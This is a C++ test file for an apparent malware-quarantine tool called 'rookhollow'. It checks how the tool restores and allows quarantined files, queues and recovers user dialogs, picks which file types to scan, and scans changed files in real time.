    if (c.when == When::kDuringQuestion) {
      EXPECT_EQ(Slurp(a), work);
      EXPECT_FALSE(g.Prot->Allowed().contains(a));
      EXPECT_THAT(asides, IsEmpty());
      const std::string logged = "could not restore " + a + ": " + a +
                                 " no longer holds what the response left there and is left as "
                                 "it is; to put the quarantined copy back all the same, run: "
                                 "rookhollow history --restore " +
                                 a +
                                 " (it moves what is there now aside and says where); it stays "
                                 "in quarantine, not allowed";
      EXPECT_THAT(msgs, Contains(logged));
      EXPECT_THAT(msgs, Not(Contains(HasSubstr("restored and allowed"))));
      EXPECT_THAT(note, HasSubstr("Rookhollow: could not restore next.config.js"));
      EXPECT_THAT(note, HasSubstr("rookhollow history --restore " + a));
    } else {
      EXPECT_EQ(Slurp(a), infected);
      EXPECT_TRUE(g.Prot->Allowed().contains(a));
      ASSERT_EQ(asides.size(), 1u);
      EXPECT_EQ(Slurp(asides[0].Copy), work);
      const std::string where =
          c.when == When::kWhilePutBack
              ? "; what was at " + a + " was moved aside to " + asides[0].Copy +
                    " (get it back with: rookhollow restore " + a + ")"
              : "; what a stopped response had left beside " + a +
                    " was kept in the quarantine as " + asides[0].Copy +
                    " (get it back with: rookhollow history --restore " + asides[0].Copy + ")";
      EXPECT_THAT(msgs, Contains("restored and allowed " + a + where));
      EXPECT_THAT(note, HasSubstr("Rookhollow: restored next.config.js"));
      EXPECT_THAT(note, HasSubstr(asides[0].Copy));
    }
    runner_->Clear();
  }
}

// "Restore & allow" answers the question about one copy: when the file was written again and
// quarantined a second time before the first question was answered, the newer copy (content the
// user was not shown) is neither put back nor allowed by the answer about the older one.
TEST_F(TriageTest, RestoreAndAllowTakesTheCopyTheQuestionWasAbout) {
  cfg_.Prompt = true;
  Guard& g = Make();
  auto read_now = [](const findings::FindingPtr& f) {
    struct stat st {};
    ASSERT_EQ(::lstat(f->Path.c_str(), &st), 0);
    f->Meta.Read = helpers::IdentityOf(st);
    f->Meta.Read.SHA256 = helpers::SHA256Whole(f->Path);
  };
  const std::string shown = std::string(kBadBody);
  const std::string newer = shown + "and a second loader\n";
  const std::string a = Write(Project("app/a.js"), shown);
  auto first = Bad(a);
  read_now(first);
  Internals(g).Handle({first}, "guard-quick");
  ASSERT_FALSE(base::fs::Exists(a));
  Write(a, newer);
  auto second = Bad(a);
  read_now(second);
  Internals(g).Handle({second}, "guard-quick");
  ASSERT_FALSE(base::fs::Exists(a));

  // The first question (about `shown`) is answered "Restore & allow", the second is closed.
  std::atomic<int> asked{0};
  g.AskQuarantined = [&](const findings::Finding&, prompt::Duration) {
    return prompt::Verdict(asked++ == 0 ? "allow" : "keep");
  };
  Internals(g).startDialogWorker();
  Internals(g).finish_dialogs();
  EXPECT_EQ(asked.load(), 2);

  EXPECT_EQ(base::fs::ReadFile(a).value_or(""), shown);
  const auto allowed = g.Prot->Allowed();
  ASSERT_TRUE(allowed.contains(a));
  EXPECT_EQ(allowed.at(a).SHA256, first->Meta.Read.SHA256);
  // The newer content stays in the quarantine.
  bool newer_kept = false;
  for (const auto& e : g.Prot->Entries()) {
    if (e.Original == a && base::fs::Exists(e.Copy) &&
        base::fs::ReadFile(e.Copy).value_or("") == newer) {
      newer_kept = true;
    }
  }
  EXPECT_TRUE(newer_kept);
}

TEST_F(TriageTest, NoDialogUnlessQuarantinePolicyWithPromptOutsideDryRun) {
  struct Case {
    std::string action;
    bool prompt;
    bool dry_run;
  };
  for (const auto& c : {Case{"quarantine", false, false}, Case{"quarantine", true, true},
                        Case{"delete", true, false}, Case{"report", true, false}}) {
    SCOPED_TRACE(c.action);
    cfg_.Action = c.action;
    cfg_.Prompt = c.prompt;
    Guard& g = Make(false, c.dry_run);
    std::atomic<int> asked{0};
    g.AskQuarantined = [&](const findings::Finding&, prompt::Duration) {
      ++asked;
      return prompt::Verdict("keep");
    };
    Internals(g).startDialogWorker();
    Internals(g).Handle({Bad(Write(Project("app/x.js"), kBadBody))}, "guard-quick");
    Internals(g).finish_dialogs();
    EXPECT_EQ(asked.load(), 0);
  }
}

TEST_F(TriageTest, DialogQueueHoldsSixtyFour) {
  Guard& g = Make();
  std::mutex mu;
  std::condition_variable cv;
  bool showing = false, release = false;
  std::vector<std::string> order;
  g.AskQuarantined = [&](const findings::Finding& f, prompt::Duration) {
    std::unique_lock lock(mu);
    order.push_back(f.Path);
    showing = true;
    cv.notify_all();
    cv.wait(lock, [&] { return release; });
    return prompt::Verdict("timeout");
  };
  Internals(g).startDialogWorker();
  ASSERT_TRUE(Internals(g).queue_dialog(Plain(Severity::kCritical, "t", "/q/0")));
  {
    std::unique_lock lock(mu);
    cv.wait(lock, [&] { return showing; });
  }
  for (int n = 1; n <= 64; ++n) {
    EXPECT_TRUE(
        Internals(g).queue_dialog(Plain(Severity::kCritical, "t", "/q/" + std::to_string(n))));
  }
  EXPECT_FALSE(Internals(g).queue_dialog(Plain(Severity::kCritical, "t", "/q/65")));
  EXPECT_THAT(LogMessages(), Contains("dialog queue full; /q/65 stays in quarantine"));
  {
    std::lock_guard lock(mu);
    release = true;
  }
  cv.notify_all();
  Internals(g).finish_dialogs();
  ASSERT_EQ(order.size(), 65u);
  EXPECT_EQ(order.front(), "/q/0");
  EXPECT_EQ(order.back(), "/q/64");
}

// A dialog that fails is logged and the worker goes on to the next; so it does when that log line
// fails itself (memory short, a log that throws), which is then missing.
TEST_F(TriageTest, FailingDialogIsLoggedAndWorkerGoesOn) {
  int n = 0;
  for (const bool log_fails : {false, true}) {
    SCOPED_TRACE(log_fails ? "its log line fails too" : "the dialog fails");
    data_ = root_ + "/data" + std::to_string(n++);
    Guard& g = Make();
    std::atomic<bool> log_throws{false};
    g.Now = [&] {
      if (log_throws.exchange(false)) throw std::bad_alloc();
      return base::timefmt::Now();
    };
    std::atomic<int> asked{0};
    g.AskQuarantined = [&](const findings::Finding&, prompt::Duration) -> prompt::Verdict {
      if (asked++ == 0) {
        log_throws = log_fails;  // the next log line, that of this failure, throws
        throw std::runtime_error("dialog tool crashed");
      }
      return "timeout";
    };
    Internals(g).startDialogWorker();
    Internals(g).queue_dialog(Plain(Severity::kCritical, "t", "/q/1"));
    Internals(g).queue_dialog(Plain(Severity::kCritical, "t", "/q/2"));
    Internals(g).finish_dialogs();
    EXPECT_EQ(asked.load(), 2);
    if (log_fails) {
      EXPECT_THAT(LogMessages(), Not(Contains("dialog error: dialog tool crashed")));
    } else {
      EXPECT_THAT(LogMessages(), Contains("dialog error: dialog tool crashed"));
    }
    EXPECT_THAT(LogMessages(), Contains("post-quarantine decision for /q/2: timeout"));
  }
}

// --- real time ---

TEST_F(TriageTest, InterestingFiles) {
  cfg_.Exclude = {Project("skipped")};
  Guard& g = Make();
  const std::pair<std::string, bool> cases[] = {
      {Project("a/.vscode/tasks.json"), true}, {Project("a/.vscode/settings.json"), true},
      {Project("a/tasks.json"), true},  // by its extension
      {Project("a/.husky/README"), true},      {Project("a/README"), false},
      {Project("a/spread.sh"), true},          {Project("a/fonts/zq.woff"), true},
      {Project("a/lib/MAIN.JS"), true},        {Project("a/logo.png"), true},
      {Project("a/words.dict"), true},         {Project("a/.env"), true},
      {Project("a/blob.bin"), false},          {Project("a/Makefile"), false},
      {Project("skipped/x.js"), false},        {data_ + "/reports/x.json", false},
      {Project("a/team.code-workspace"), true},  // its tasks run when it is opened
  };
  for (const auto& [path, want] : cases) EXPECT_EQ(Internals(g).interesting(path), want) << path;
}

TEST_F(TriageTest, SkipDirFollowsDeep) {
  EXPECT_TRUE(Internals(Make()).SkipDir("node_modules"));
  EXPECT_TRUE(Internals(*g_).SkipDir(".git"));
  EXPECT_FALSE(Internals(*g_).SkipDir("src"));
  cfg_.Deep = true;
  EXPECT_FALSE(Internals(Make()).SkipDir("node_modules"));
  EXPECT_FALSE(Internals(*g_).SkipDir("vendor"));
  EXPECT_TRUE(Internals(*g_).SkipDir(".git"));
}

TEST_F(TriageTest, RealtimeBatch) {
  cfg_.Action = "report";
  Guard& g = Make();
  const std::string payload = "var a = '" + std::string(kSig) + "';\n";
  const std::string small = Write(Project("a/small.js"), payload);
  // Files of any size are scanned: a large one is read in parts, up to 256 MiB; a larger one is
  // said not to be read.
  const std::string at_cap = Write(Project("a/cap.js"), payload + std::string(8 << 20, ' '));
  const std::string over = Write(Project("a/app.min.js"), std::string(9 << 20, '\n') + payload);
  const std::string huge = Write(Project("a/huge.js"), "");
  ASSERT_EQ(::truncate(huge.c_str(), scan::kStreamMax + 1), 0);
  const std::string outside = Write(root_ + "/elsewhere/evil.js", payload);
  const std::string link_out = Project("a/out.js");
  ASSERT_EQ(::symlink(outside.c_str(), link_out.c_str()), 0);
  const std::string link_in = Project("a/in.js");
  ASSERT_EQ(::symlink(small.c_str(), link_in.c_str()), 0);
  ASSERT_TRUE(base::fs::MkdirAll(Project("a/dir.js")));

  Internals(g).OnEvents(
      {small, at_cap, over, huge, link_out, link_in, Project("a/dir.js"), Project("a/gone.js")});
  const auto msgs = LogMessages();
  EXPECT_THAT(
      msgs,
      Contains(::testing::MatchesRegex(R"(realtime: 5 file\(s\) scanned, [0-9]+ finding\(s\))")));
  std::set<std::string> paths;
  for (auto& e : Events()) {
    if (e.Kind == "finding") {
      paths.insert(e.Path);
      EXPECT_EQ(e.Ctx, "realtime");
    }
  }
  EXPECT_EQ(paths, (std::set<std::string>{small, at_cap, over, huge, link_in}));
}

}  // namespace
}  // namespace rookhollow::guard::testing
